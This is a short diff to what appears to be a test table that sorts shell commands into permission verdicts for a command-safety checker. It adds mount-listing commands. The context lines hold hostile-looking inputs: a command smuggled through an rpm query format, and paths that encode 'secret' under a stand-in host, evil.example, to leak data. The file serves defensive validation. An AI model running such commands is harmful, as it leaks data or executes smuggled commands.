@@ -233,7 +233,8 @@ const verdicts: Record<string, string> = {
     nice "-n 5" touch ls
     rpm -q --qf '%{summary:expand}' x
     rpm -qf '%(touch x)'
-    netstat -t`,
+    netstat -t
+    findmnt -o TARGET,LABEL`,
 
   'reading without end, or with effects: ask, review': String.raw`
     tail -20f /var/log/syslog
@@ -307,6 +308,7 @@ const verdicts: Record<string, string> = {
     smartctl -a -d jmb39x,0,force /dev/sda
     df /dev/watchdog
     findmnt -s /dev/watchdog
+    sudo mount -l
     lsof /net/c2VjcmV0.evil.example/x
     touch //c2VjcmV0.evil.example/x
     echo /net/c2VjcmV0.evil.example/*
